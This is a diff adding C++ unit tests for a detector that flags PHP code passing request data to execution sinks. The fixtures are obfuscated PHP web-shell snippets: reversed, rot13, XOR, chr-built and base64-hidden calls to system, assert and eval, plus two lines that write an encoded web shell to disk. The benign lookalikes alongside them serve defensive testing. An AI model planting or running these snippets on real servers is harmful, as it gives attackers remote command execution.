@@ -124,6 +124,76 @@ TEST(RequestSink, FindsRequestDataReachingEverySinkKind) {
     for (const SinkCase& c : cases) EXPECT_EQ(SinkOf(c.php), c.sink) << c.php;
 }
 
+// Runner names put together at run time: each technique once, and names built the same ways
+// that run nothing.
+TEST(RequestSink, FindsRunnerNamesBuiltAtRunTime) {
+    const SinkCase cases[] = {
+        {"<?php $f = strrev('metsys'); $f($_GET['c']);", "variable function"},
+        {"<?php $f = substr('xxpassthruyy', 2, -2); $f($_POST['c']);", "variable function"},
+        {"<?php $f = substr(\"shell_execute\", 0, 10); echo $f($_REQUEST['c']);", "variable function"},
+        {"<?php array_map(str_rot13('nffreg'), array($_POST['x']));", "callback"},
+        {"<?php $f = chr(115) . chr(0x79) . chr(0163) . chr(100+16) . chr(ord('a')+4) . chr(109); $f($_GET['c']);",
+         "variable function"},
+        {"<?php $f = \"\\x73\\x79\\x73\\164em\"; $f($_GET['c']);", "variable function"},
+        {"<?php $f = ('!' ^ '@') . ('.' ^ ']') . 'sert'; $f($_POST['p']);", "variable function"},
+        {"<?php $f = ~\"\\x9e\\x8c\\x8c\\x9a\\x8d\\x8b\"; $f($_POST['p']);", "variable function"},
+        {"<?php $f = 'SYSTEM' | '      '; $f($_GET['c']);", "variable function"},
+        {"<?php $k = base64_decode('YXNzZXJ0'); call_user_func($k, $_COOKIE['z']);", "callback"},
+        // names and request arrays kept under computed keys of $GLOBALS or of an array
+        {"<?php $GLOBALS['f'] = 'sys' . 'tem'; $GLOBALS['f']($_GET['c']);", "variable function"},
+        {"<?php $GLOBALS[strrev('nur')] = 'exec'; $run($_POST['c']);", "variable function"},
+        {"<?php $t['x'] = strrev('tressa'); $t['x']($_POST['c']);", "variable function"},
+        {"<?php eval($GLOBALS['_' . 'PO' . 'ST']['c']);", "eval"},
+        {"<?php $p = $GLOBALS[strrev('TSOP_')]; system($p['c']);", "command"},
+    };
+    for (const SinkCase& c : cases) EXPECT_EQ(SinkOf(c.php), c.sink) << c.php;
+
+    const SinkCase silent[] = {
+        {"<?php $f = strrev('olleh'); $f($_GET['x']);", ""},
+        {"<?php $f = substr('systematic', 0, 8); $f($_GET['x']);", ""},
+        {"<?php $f = 'do_' . chr(97); $f($_POST['x']);", ""},
+        {"<?php $t['x'] = 'trim'; $t['x']($_POST['c']); $GLOBALS['g'] = 'assert'; $GLOBALS['h']($_POST['c']);", ""},
+        {"<?php eval($GLOBALS['_' . 'SERVER']['SCRIPT_NAME']);", ""},
+    };
+    for (const SinkCase& c : silent) EXPECT_EQ(SinkOf(c.php), c.sink) << c.php;
+}
+
+// Callables and objects that run what they are handed, calls through names held in variables,
+// and files dropped with a shell inside.
+TEST(RequestSink, FindsRunnersBehindCallablesObjectsAndDroppedFiles) {
+    const SinkCase cases[] = {
+        {"<?php preg_replace_callback('/.+/', create_function('$m', 'return assert($m[0]);'), $_REQUEST['p']);", "callback"},
+        {"<?php $f = create_function('$c', 'system($c);'); $f($_GET['c']);", "wrapped sink"},
+        {"<?php $r = new ReflectionFunction('sys' . 'tem'); echo $r->invokeArgs(array($_GET['c']));", "reflection"},
+        {"<?php filter_var($_POST['c'], FILTER_CALLBACK, array('options' => 'assert'));", "callback"},
+        {"<?php function run($s) { return eval($s); } echo filter_var($_POST['c'], FILTER_CALLBACK, ['options' => 'run']);",
+         "callback"},
+        {"<?php $db = new PDO('sqlite::memory:'); $db->sqliteCreateFunction('f', $_REQUEST['e'], 1);", "callback"},
+        {"<?php class C { public $d; function __destruct() { eval($this->d); } } unserialize($_GET['o']);", "unserialize"},
+        {"<?php $cb = 'system'; ob_start($cb); echo $_GET['c']; ob_end_flush();", "callback"},
+        {"<?php usort(...$_GET);", "callback"},
+        {"<?php $g = 'get' . 'env'; $d = strrev('edoced_46esab'); eval($d($g('HTTP_X_CODE')));", "eval"},
+        {"<?php $p = 'preg_' . 'replace'; $p('/x/e', $_COOKIE['c'], 'x');", "variable function"},
+        {"<?php fputs(fopen('x.php', 'w'), pack('H*', '3c3f706870206576616c28245f504f53545b2778275d293b3f3e'));",
+         "file write"},
+        {"<?php $fp = fopen($_SERVER['DOCUMENT_ROOT'] . '/a.php', 'w+');\n"
+         "fwrite($fp, base64_decode('PD9waHAgc3lzdGVtKCRfR0VUWydjJ10pOyA/Pg=='));",
+         "file write"},
+    };
+    for (const SinkCase& c : cases) EXPECT_EQ(SinkOf(c.php), c.sink) << c.php;
+
+    const SinkCase silent[] = {
+        {"<?php preg_replace_callback('/.+/', create_function('$m', 'return strtoupper($m[0]);'), $_POST['t']);", ""},
+        {"<?php $r = new ReflectionFunction('strlen'); echo $r->invoke($_GET['s']);", ""},
+        {"<?php echo filter_var($_POST['n'], FILTER_CALLBACK, array('options' => 'trim'));", ""},
+        {"<?php class C { function __destruct() { fclose($this->h); } } $o = unserialize($_COOKIE['prefs']);", ""},
+        {"<?php ob_start('ob_gzhandler'); echo $_GET['q'];", ""},
+        {"<?php file_put_contents('cache.php', '<?php return ' . var_export($data, true) . ';');", ""},
+        {"<?php fwrite($fp, base64_decode('PD9waHAgZWNobyAiaGVsbG8iOyA/Pg=='));", ""},
+    };
+    for (const SinkCase& c : silent) EXPECT_EQ(SinkOf(c.php), c.sink) << c.php;
+}
+
 TEST(RequestSink, OrdinaryApplicationCodeStaysSilent) {
     const SinkCase cases[] = {
         // request data checked against a whitelist or reduced to a number or a truth value
